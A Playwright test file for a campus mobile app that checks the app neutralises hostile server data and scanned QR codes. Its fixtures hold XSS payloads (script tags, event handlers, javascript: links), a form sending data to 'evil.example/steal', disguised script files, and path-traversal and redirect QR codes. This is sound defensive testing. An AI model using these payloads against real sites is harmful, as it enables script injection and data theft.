// Server data and scanned codes are untrusted. Each row feeds one kind of
// hostile input through the sandbox (its seed switch, its push channel, the
// student's camera) and checks the same four things: no script of it runs,
// nothing leaves for a foreign host, its screen opens within a second, and the
// screen stays usable.
import type { Locator, Page } from '@playwright/test';
import { test, expect, type PageErrors, type WorkerEnv } from './support/fixtures';
import { signIn } from './support/session';
import { openTimeline, pickPicture, postCard, timeline, timelineList } from './support/feed';
import { fileBeginningAs, jpegSize, whitePng } from './support/pictures';
import { grantPosition } from './support/staff';
import { runnerPage, seedQuestionnaires } from './support/survey';
import { feedsState } from '../sandbox/routes/feeds';
import { push } from './support/push';
import { qrImage } from './support/fakeCamera';
import { studentScanning } from './support/scanning';
import { opensWithin, seedRecords, watchHostile, type HostileWatch } from './support/hostile';
import { MARKET_WEBAPP_ORIGIN } from '../sandbox/seed/market';
import { swipeToEnd, tap } from './support/touch';
import { OWN_POST_ID } from '../sandbox/seed/feeds';
import { RUNAWAY_MARKUP_PAGES } from '../sandbox/seed/previewPages';

const HOME = '[data-route="/"]';
/**
 * Divisible by 4 and by 5, the lengths of the pieces repeated below, so those texts come out at
 * exactly this length.
 */
const LONG = 100_000;
const REJECTED = 'Pastikan anda hanya men-scan qr yang diberikan oleh dosen';

/**
 * Each piece tries a different way to run code or reach another host: elements, event handlers,
 * link schemes (one with a leading blank and mixed case), a frame, a form and a remote picture.
 * The alerts carry different numbers, so one that fires points to its piece. The plain first and
 * last paragraphs show whether ordinary text around them survives.
 */
const SCRIPTED_HTML =
  '<p>Berita biasa.</p>' +
  '<script>window.__pwned = "script"; alert(1)</script>' +
  '<img src="/none.png" onerror="window.__pwned = \'onerror\'">' +
  '<svg onload="alert(2)"><circle r="1"/></svg>' +
  '<a href="javascript:alert(3)">tautan js</a> ' +
  '<a href=" JaVaScRiPt:alert(4)">tautan js dua</a> ' +
  '<a href="data:text/html,&lt;script&gt;alert(5)&lt;/script&gt;">tautan data</a> ' +
  '<a href="#" onclick="alert(6)">tautan klik</a>' +
  '<iframe src="javascript:alert(7)"></iframe>' +
  '<form action="https://evil.example/steal"><input name="nim" value="x"><button>Kirim</button></form>' +
  '<img src="https://evil.example/track.png" alt="">' +
  '<p>Akhir berita.</p>';

/** About 1 MB of ordinary news HTML. */
const MEGABYTE_HTML = Array.from(
  { length: 5_000 },
  (_, i) =>
    `<p>Paragraf ${i}: kegiatan kampus <b>terbuka</b> untuk <a href="#p${i}">seluruh</a> sivitas akademika.</p>`,
)
  .join('')
  .padEnd(1_000_000, ' ');

const newsList = (page: Page) => page.locator(HOME).getByRole('region', { name: 'Berita Terbaru' });
const detail = (page: Page) => page.locator('[data-route="DetailBerita"]');

/**
 * Rows must seed their data before calling this, because the home loads its news and banners here.
 */
async function openHome(page: Page) {
  await page.goto('/');
  await expect(page.locator(HOME).getByRole('button', { name: 'Masuk', exact: true })).toBeVisible();
}

/** Opens the newest news item (the seeded one, id 127) from the signed-out home, timed. */
async function openNewest(page: Page) {
  await openHome(page);
  await expect(newsList(page).getByRole('button').nth(1)).toBeVisible();
  await opensWithin(() => tap(newsList(page).getByRole('button').nth(1)), detail(page).locator('article').first());
}

/**
 * Seeing the sign-in button again is how the news rows show that the app still responds after the
 * hostile article.
 */
async function backHome(page: Page) {
  await page.goBack();
  await expect(page.locator(HOME).getByRole('button', { name: 'Masuk', exact: true })).toBeVisible();
}

/** Opens a banner of the signed-out home in the photo viewer, timed. */
async function openBanner(page: Page, title: string) {
  await openHome(page);
  const banner = page.locator(HOME).getByRole('region', { name: 'Banner' }).getByRole('button', { name: title });
  await opensWithin(() => tap(banner), page.getByTestId('photo-viewer-caption'));
}

async function closeViewer(page: Page) {
  await tap(page.getByTestId('photo-viewer').getByRole('button', { name: 'Kembali' }));
  await expect(page.getByTestId('photo-viewer')).toHaveCount(0);
}

interface Watched {
  __longTasks: { start: number; length: number }[];
  /** When each relay hop's answer was in. */
  __hopsAnswered: number[];
  /** When a preview card first came into the page. */
  __cardShown?: number;
}

/** Starts keeping the page's main-thread tasks of over 50 ms, when relay hops answer and when a preview card comes. */
async function watchLongTasks(page: Page): Promise<void> {
  await page.evaluate(() => {
    const w = window as unknown as Watched;
    w.__longTasks = [];
    w.__hopsAnswered = [];
    new PerformanceObserver((list) => {
      for (const e of list.getEntries()) w.__longTasks.push({ start: e.startTime, length: Math.round(e.duration) });
    }).observe({ type: 'longtask' });
    new PerformanceObserver((list) => {
      for (const e of list.getEntries() as PerformanceResourceTiming[]) {
        if (e.name.endsWith('/hop')) w.__hopsAnswered.push(e.responseEnd);
      }
    }).observe({ type: 'resource' });
    new MutationObserver(() => {
      if (w.__cardShown === undefined && document.querySelector('[data-testid="link-preview-card"]'))
        w.__cardShown = performance.now();
    }).observe(document.body, { childList: true, subtree: true });
  });
}

/**
 * The lengths of the long tasks from the relay hop's answer to the preview
 * card: the work that the page's content caused, not the opening of the
 * screen before (timed by its own tests), once the page has reported them.
 */
async function longTasksOfThePreview(page: Page): Promise<number[]> {
  return page.evaluate(async () => {
    await new Promise((r) => requestAnimationFrame(() => setTimeout(r, 100)));
    const w = window as unknown as Watched;
    if (w.__hopsAnswered.length === 0 || w.__cardShown === undefined)
      throw new Error('no hop answered, or no card came');
    const answered = Math.min(...w.__hopsAnswered);
    return w.__longTasks.filter((t) => t.start >= answered && t.start <= w.__cardShown!).map((t) => t.length);
  });
}

const MB = 1024 * 1024;
const PAGE_WITH_SCRIPT = Buffer.from('<!doctype html><title>x</title><script>window.__pwned = "picked page"</script>');
const PICTURE_REFUSED = 'Foto harus berupa JPG, PNG, GIF, WebP atau HEIC';

/** The timeline's composer, open with a text written. */
async function openComposer(page: Page): Promise<Locator> {
  await openTimeline(page);
  await tap(page.getByRole('button', { name: 'Post', exact: true }));
  const composer = page.getByTestId('halaman-post-feeds');
  await composer.getByLabel('Tulisan postingan').fill('Foto dari galeri');
  return composer;
}

/** Picks the files one after another in the composer; each is refused with its message and none joins the post. */
async function refusedInComposer(
  page: Page,
  env: WorkerEnv,
  picks: [{ name: string; mimeType: string; buffer: Buffer }, string][],
) {
  const composer = await openComposer(page);
  for (const [file, message] of picks) {
    await pickPicture(page, () => tap(composer.getByRole('button', { name: 'Upload Foto' })), file);
    const toast = page.getByRole('alert').filter({ hasText: message });
    await expect(toast).toBeVisible();
    await expect(composer.getByTestId('picked-image')).toHaveCount(0);
    // Gone before the next pick, which may say the same.
    await expect(toast).toHaveCount(0);
  }
  // Sent as a text post: nothing of the refused files goes out.
  await tap(composer.getByRole('button', { name: 'Post', exact: true }));
  await expect(timelineList(page).locator('[data-testid="post-card"][data-variant="ordinary"]').first()).toContainText(
    'Foto dari galeri',
  );
  expect(feedsState(env.sandbox.state).forms.map((f) => [f.path, f.file])).toEqual([['/feeds', null]]);
}

/**
 * One kind of hostile input. `run` seeds the data, opens its screen and leaves it again; the loop
 * over the rows adds the checks common to them. `pageErrors` lets a row allow the console errors
 * it expects, and `watch` is for a row that expects foreign requests.
 */
interface Row {
  name: string;
  run(page: Page, env: WorkerEnv, watch: HostileWatch, pageErrors: PageErrors): Promise<void>;
}

const rows: Row[] = [
  {
    name: 'news HTML with scripts, event handlers, javascript: and data: links',
    async run(page, env, _watch, pageErrors) {
      // Parsing it in the sanitiser makes the page policy report the handlers and the foreign picture it refuses.
      pageErrors.allow(/violates the following Content Security Policy directive/);
      // Its "/none.png" is not there: the app's own server answers 404.
      pageErrors.allow(/Failed to load resource: the server responded with a status of 404/);
      await seedRecords(env.sandbox.urls.mobile, 'news', 'news', [{ id: 127, content: SCRIPTED_HTML }]);
      await openNewest(page);
      const article = detail(page).getByRole('article').first();
      await expect(article.getByText('Akhir berita.')).toBeVisible();
      for (const name of ['tautan js', 'tautan js dua', 'tautan data', 'tautan klik']) {
        await tap(article.getByText(name, { exact: true }));
      }
      await expect(page.locator('[data-route="WebViewScreen"]')).toHaveCount(0);
      await backHome(page);
    },
  },
  {
    name: 'a long news body with scripts and handlers, some in markup a table pushes out of its cells',
    async run(page, env, _watch, pageErrors) {
      pageErrors.allow(/violates the following Content Security Policy directive/);
      pageErrors.allow(/Failed to load resource: the server responded with a status of 404/);
      // Long enough to be parsed a piece at a time; the table's stray markup lands before the table, still open while more arrives.
      const fostered = '<table><b>vor <img src="/none.png" onerror="window.__pwned = \'fostered\'">';
      // The stray table markup sits between two runs of 100 copies, so there is plenty of text
      // both before and after it. The whole body is more than 100,000 characters long.
      const content = `${SCRIPTED_HTML.repeat(100)}${fostered}${SCRIPTED_HTML.repeat(100)}<p>Penutup berita.</p>`;
      await seedRecords(env.sandbox.urls.mobile, 'news', 'news', [{ id: 127, content }]);
      await openNewest(page);
      const article = detail(page).getByRole('article').first();
      // The closing paragraph comes last in the body, so its presence means the article has been
      // drawn to the end. It lies far below the visible part, hence attached and not visible.
      await expect(article.getByText('Penutup berita.')).toBeAttached();
      // This has to follow the wait for the last paragraph: a count of 0 would also pass on an
      // article that is only partly drawn.
      await expect(article.locator('script, iframe, form, [onerror], [onclick], [onload]')).toHaveCount(0);
      await backHome(page);
    },
  },
  {
    name: `a news body of ${LONG} characters with unclosed markup`,
    async run(page, env) {
      // Four characters repeated 25,000 times give 100,000. No tag is ever closed with ">".
      await seedRecords(env.sandbox.urls.mobile, 'news', 'news', [{ id: 127, content: 'x<y '.repeat(LONG / 4) }]);
      await openNewest(page);
      // The pieces must appear as text. Read as HTML, the first "<y" would open a tag that never
      // ends, and only the leading "x" would be left.
      await expect(detail(page).getByRole('article').first()).toContainText('x<y x<y');
      await backHome(page);
    },
  },
  {
    name: 'a page of news HTML bodies of 1 MB each',
    async run(page, env) {
      // The first page: the ten newest items.
      const page1 = Array.from({ length: 10 }, (_, i) => ({ id: 127 - i, content: MEGABYTE_HTML }));
      // The ids run from 127 down to 118, so one answer to the list carries about 10 MB, although
      // only the newest item is opened.
      await seedRecords(env.sandbox.urls.mobile, 'news', 'news', page1);
      await openNewest(page);
      // Paragraphs are numbered from 0, so 4999 is the last of the 5,000.
      await expect(detail(page).locator('article').first().getByText('Paragraf 4999', { exact: false })).toBeAttached();
      await backHome(page);
    },
  },
  {
    name: `a news title of ${LONG} characters`,
    async run(page, env) {
      // Five letters repeated 20,000 times. The row is found by its position and not by its name,
      // so the title does not affect how it is opened.
      await seedRecords(env.sandbox.urls.mobile, 'news', 'news', [{ id: 127, title: 'Judul'.repeat(LONG / 5) }]);
      await openNewest(page);
      await backHome(page);
    },
  },
  {
    name: `a news link of ${LONG} characters`,
    async run(page, env, _watch, pageErrors) {
      // The web app's server refuses an address that long; the frame shows its answer.
      pageErrors.allow(/status of 431/);
      const href = `${MARKET_WEBAPP_ORIGIN}/webapp/${'a'.repeat(LONG)}`;
      await seedRecords(env.sandbox.urls.mobile, 'news', 'news', [
        { id: 127, content: `<p>Baca <a href="${href}">tautan panjang</a>.</p>` },
      ]);
      await openNewest(page);
      const web = page.locator('[data-route="WebViewScreen"]');
      await opensWithin(() => tap(detail(page).getByRole('link', { name: 'tautan panjang' })), web);
      await tap(web.getByRole('button', { name: 'Tutup' }));
      await expect(detail(page)).toBeVisible();
    },
  },
  {
    name: 'banner and caption links with javascript:',
    async run(page, env) {
      await seedRecords(env.sandbox.urls.mobile, 'news', 'banners', [
        { id: 1, url: 'javascript:alert(1)', caption: '<img src=x onerror=alert(2)> javascript:alert(3)' },
      ]);
      await openBanner(page, 'Penerimaan Mahasiswa Baru');
      const caption = page.getByTestId('photo-viewer-caption');
      await expect(caption).toContainText('<img src=x onerror=alert(2)> javascript:alert(3)');
      await expect(caption).toContainText('Selengkapnya: javascript:alert(1)');
      await expect(caption.getByRole('link')).toHaveCount(0);
      await tap(caption.getByText('javascript:alert(1)'));
      await closeViewer(page);
    },
  },
  {
    name: `a banner link and caption of ${LONG} characters`,
    async run(page, env) {
      await seedRecords(env.sandbox.urls.mobile, 'news', 'banners', [
        { id: 1, url: 'a'.repeat(LONG), caption: 'b'.repeat(LONG) },
      ]);
      // Animations at a tenth of their speed, as on a slow phone: the picture is still flying into
      // the viewer when the finger comes, and the swipe waits for it to land.
      const devtools = await page.context().newCDPSession(page);
      await devtools.send('Animation.setPlaybackRate', { playbackRate: 0.1 });
      await openBanner(page, 'Penerimaan Mahasiswa Baru');
      const caption = page.getByTestId('photo-viewer-caption');
      await expect(caption.getByRole('link')).toHaveCount(0);
      // The caption scrolls under the back arrow, which stays in reach.
      await swipeToEnd(caption);
      await devtools.send('Animation.setPlaybackRate', { playbackRate: 1 });
      await expect(caption.getByText(/^Selengkapnya: a+$/)).toBeInViewport();
      await closeViewer(page);
    },
  },
  {
    name: 'push data with markup and right-to-left text',
    async run(page, env) {
      await page.context().grantPermissions(['notifications']);
      await page.goto('/');
      await signIn(page, 'mahasiswa', 'mahasiswa123');
      const ip = '<img src=x onerror="window.__pwned=1">10.0.0.7';
      const code = '\u202E4829<script>alert(1)</script>13';
      const codePage = page.locator('[data-route="HalamanUserLoginAuthenticator"]');
      await push(env.sandbox.urls.misc, 'mahasiswa', {
        data: { type: 'token', ip, notoken: code },
        notification: {
          title: '<b onmouseover="alert(2)">Percobaan Login</b>',
          body: '\u202Eتسجيل الدخول <img src=x onerror=alert(3)>',
        },
      });
      await expect(codePage).toContainText(ip);
      await expect(codePage.getByTestId('sign-in-code')).toHaveText(code);
      await page.goBack();
      await expect(codePage).toHaveCount(0);
      await expect(page.getByTestId('halaman-beranda')).toBeVisible();
    },
  },
  {
    name: 'a check-in greeting that lays a fixed full-screen styled layer over the page',
    async run(page, env) {
      const layer =
        '<div style="position:fixed;inset:0;z-index:2147483647;background:#fff;font-size:40px">Sistem dalam pemeliharaan</div>';
      await seedRecords(env.sandbox.urls.mobile, 'gateway', 'greetings', [
        { id: 1, message: `${layer}<p>Selamat datang</p>` },
      ]);
      await grantPosition(page.context());
      await page.goto('/');
      await signIn(page, 'staf', 'staf123');
      await tap(page.locator(HOME).getByRole('button', { name: 'Lainnya' }).first());
      const apps = page.getByRole('dialog').filter({ has: page.getByRole('heading', { name: 'Apps', exact: true }) });
      const welcome = page.locator('[data-route="/checkin"]').getByTestId('checkin-welcome');
      await opensWithin(
        () => tap(apps.getByRole('button', { name: 'Checkin Pegawai', exact: true })),
        page.locator('[data-route="/checkin"]'),
      );
      await expect(welcome.getByTestId('greeting')).toContainText('Sistem dalam pemeliharaan');
      // The text stays, its layer does not: "Lanjut" is there to be touched.
      await tap(welcome.getByRole('button', { name: 'Lanjut' }));
      await expect(page.getByTestId('halaman-checkin')).toBeVisible();
    },
  },
  {
    name: 'launcher entries on foreign hosts open without the token',
    async run(page, env, watch) {
      const foreign = ['https://phish.example.com/phish', 'https://evil-apps.norvale.test/phish'];
      await seedRecords(
        env.sandbox.urls.mobile,
        'market',
        'preinstalled.public',
        foreign.map((link, i) => ({ app_id: i + 1, link, link_update_security: link })),
      );
      const answer = page.waitForResponse((r) => r.url().includes('/v2/auth/login'));
      await page.goto('/');
      await signIn(page, 'mahasiswa', 'mahasiswa123');
      const token = ((await (await answer).json()) as { data: { ssoToken: string } }).data.ssoToken;
      const web = page.locator('[data-route="WebViewScreen"]');
      for (const name of ['Portal Demo', 'Kalender Akademik']) {
        await opensWithin(() => tap(page.getByTestId('grid-apps').getByRole('button', { name, exact: true })), web);
        await expect(web.frameLocator('iframe').getByText('Halaman luar')).toBeVisible();
        await tap(web.getByRole('button', { name: 'Tutup' }));
        await expect(web).toHaveCount(0);
      }
      expect(watch.foreign).toEqual(foreign);
      expect(watch.foreign.join(' ')).not.toContain(token);
      // These rows expect their own foreign pages and nothing else.
      watch.foreign.length = 0;
    },
  },
  {
    name: 'a picture of 30 MB is refused with its reason before anything is sent',
    async run(page, env) {
      await refusedInComposer(page, env, [
        [
          { name: 'besar.jpg', mimeType: 'image/jpeg', buffer: fileBeginningAs('jpeg', 30 * MB) },
          'Ukuran foto maksimal 20 MB',
        ],
      ]);
    },
  },
  {
    name: 'a zero-byte picture is refused with a message instead of being dropped',
    async run(page, env) {
      await refusedInComposer(page, env, [
        [
          { name: 'kosong.jpg', mimeType: 'image/jpeg', buffer: Buffer.alloc(0) },
          'File kosong, silakan pilih file lain',
        ],
      ]);
    },
  },
  {
    name: 'a page named .jpg and an SVG picture are refused as pictures',
    async run(page, env) {
      await refusedInComposer(page, env, [
        [{ name: 'foto.jpg', mimeType: 'image/jpeg', buffer: PAGE_WITH_SCRIPT }, PICTURE_REFUSED],
        [
          {
            name: 'foto.svg',
            mimeType: 'image/svg+xml',
            buffer: Buffer.from(
              '<svg xmlns="http://www.w3.org/2000/svg" onload="window.__pwned=1"><script>window.__pwned=2</script></svg>',
            ),
          },
          PICTURE_REFUSED,
        ],
      ]);
    },
  },
  {
    name: 'a PNG of 20000×20000 is posted drawn at 2048×2048',
    async run(page, env) {
      test.setTimeout(90_000);
      const composer = await openComposer(page);
      await pickPicture(page, () => tap(composer.getByRole('button', { name: 'Upload Foto' })), {
        name: 'besar.png',
        mimeType: 'image/png',
        buffer: whitePng(20000, 20000),
      });
      const thumbnail = composer.getByTestId('picked-image');
      await expect(thumbnail).toBeVisible({ timeout: 30_000 });
      expect(await thumbnail.evaluate((img: HTMLImageElement) => [img.naturalWidth, img.naturalHeight])).toEqual([
        2048, 2048,
      ]);
      await tap(composer.getByRole('button', { name: 'Post', exact: true }));
      await expect(
        timelineList(page).locator('[data-testid="post-card"][data-variant="ordinary"]').first(),
      ).toContainText('Foto dari galeri');
      const feeds = feedsState(env.sandbox.state);
      expect(feeds.forms.at(-1)!.file).toMatchObject({ filename: 'besar.jpg', mimetype: 'image/jpeg' });
      expect(jpegSize([...feeds.pictures.values()].at(-1)!.bytes)).toEqual({ width: 2048, height: 2048 });
    },
  },
  {
    name: "a page named .pdf and a PDF of 30 MB are refused by the survey's file question",
    async run(page, env) {
      // In place of the first questionnaire, so its card is the list's first.
      await seedQuestionnaires(env.sandbox.urls.mobile, [
        {
          id: 1,
          title: 'Unggah Kartu Mahasiswa',
          questions: [
            {
              id: 601,
              questionnaireid: 1,
              answertype: 'image',
              questioncontent: 'Unggah KTM anda',
              questioncategory: 'umum',
              order: 1,
              created_at: '2026-01-12T02:00:00.000Z',
              choices: [],
            },
          ],
        },
      ]);
      await grantPosition(page.context());
      await page.goto('/');
      await signIn(page, 'mahasiswa', 'mahasiswa123');
      await tap(page.getByTestId('halaman-beranda').getByRole('button', { name: 'Survey', exact: true }));
      await tap(page.getByTestId('halaman-survey').getByRole('button', { name: 'Unggah Kartu Mahasiswa' }));
      await tap(page.getByRole('dialog').getByRole('button', { name: 'Mulai Survey' }));
      const runner = runnerPage(page);
      for (const [file, message] of [
        [{ name: 'KTM.pdf', mimeType: 'application/pdf', buffer: PAGE_WITH_SCRIPT }, 'File harus berupa PDF atau JPG'],
        [
          { name: 'KTM.pdf', mimeType: 'application/pdf', buffer: fileBeginningAs('pdf', 30 * MB) },
          'Ukuran file PDF maksimal 10 MB',
        ],
      ] as const) {
        const chooser = page.waitForEvent('filechooser');
        await tap(runner.getByRole('button', { name: 'Upload File' }));
        await (await chooser).setFiles(file);
        await expect(page.getByRole('alert').filter({ hasText: message })).toBeVisible();
        await expect(runner.getByTestId('file-preview')).toHaveCount(0);
      }
      await tap(runner.getByRole('button', { name: 'Selesai' }));
      await expect(page.getByRole('alert').filter({ hasText: 'Anda belum mengisi jawaban' })).toBeVisible();
      expect(
        env.sandbox.state.requests.filter((r) => r.path === '/questionnaires/responds' && r.method === 'POST'),
      ).toEqual([]);
    },
  },
  ...RUNAWAY_MARKUP_PAGES.map(({ name, path, markup }): Row => ({
    name: `a post linking a page of ${name} leaves the timeline free of long tasks`,
    async run(page, env) {
      await seedRecords(env.sandbox.urls.mobile, 'feeds', 'posts', [
        { id: OWN_POST_ID, content: `${env.sandbox.urls.misc}${path}`, image: null },
      ]);
      await page.goto('/');
      await signIn(page, 'mahasiswa', 'mahasiswa123');
      await watchLongTasks(page);
      await tap(page.getByRole('tab', { name: 'Timeline' }));
      await expect(timeline(page)).toBeVisible();
      // No title and no description: the card shows the start of the page's text.
      const card = postCard(timelineList(page), OWN_POST_ID).getByTestId('link-preview-card');
      await expect(card).toContainText(markup().slice(0, 40));
      expect(await longTasksOfThePreview(page), 'main-thread tasks over 50 ms (their lengths)').toEqual([]);
    },
  })),
];

for (const row of rows) {
  test(row.name, async ({ page, env, pageErrors }) => {
    // Set up before the row first navigates, so that the watch covers the page from its first
    // load.
    const watch = await watchHostile(page, env.sandbox.urls.misc);
    await row.run(page, env, watch, pageErrors);
    // Checked only after the row has finished, so scripts that start late, on a click or while
    // leaving the screen, count as well.
    expect(await watch.scripted(), 'a script of the data ran').toBe(false);
    expect(watch.foreign, 'requests to foreign hosts').toEqual([]);
  });
}

/** Scanned texts the student's scanner must refuse without sending anything, for a mobile API base. */
const REFUSED_CODES: [string, (mobile: string) => string][] = [
  ['another host', () => 'https://evil.example/qrcode/abc123'],
  ['our host as a user part of another', (mobile) => `${mobile}@evil.example/qrcode/abc123`],
  ['dot segments', (mobile) => `${mobile}/qrcode/../v2/auth/logout`],
  ['encoded dots', (mobile) => `${mobile}/qrcode/%2e%2e/v2/auth/logout`],
  ['a query', (mobile) => `${mobile}/qrcode/abc123?next=https://evil.example`],
  // As long as a code the test camera's 640×480 picture can still resolve.
  ['a long path', (mobile) => `${mobile}/qrcode/${'../'.repeat(60)}v2/auth/logout`],
];

for (const [name, codeFor] of REFUSED_CODES) {
  test(`a scanned code with ${name} is refused without a request`, async ({ env }) => {
    test.setTimeout(90_000);
    let watch: HostileWatch | undefined;
    const student = await studentScanning(qrImage(codeFor(env.sandbox.urls.mobile)), env.appUrl, async (page) => {
      watch = await watchHostile(page, env.sandbox.urls.misc);
    });
    try {
      const sheet = student.page.getByTestId('presensi-result');
      await expect(sheet.getByText(REJECTED)).toBeVisible({ timeout: 20_000 });
      const sent = env.sandbox.state.requests.filter(
        (r) => r.path.startsWith('/qrcode/') || r.path === '/v2/auth/logout',
      );
      expect(sent).toEqual([]);
      await tap(sheet.getByRole('button', { name: 'Selesai' }));
      await expect(student.page.locator('[data-route="/presensi"]')).toBeVisible();
      expect(await watch!.scripted()).toBe(false);
      expect(watch!.foreign).toEqual([]);
      expect(student.errors).toEqual([]);
    } finally {
      await student.browser.close();
    }
  });
}
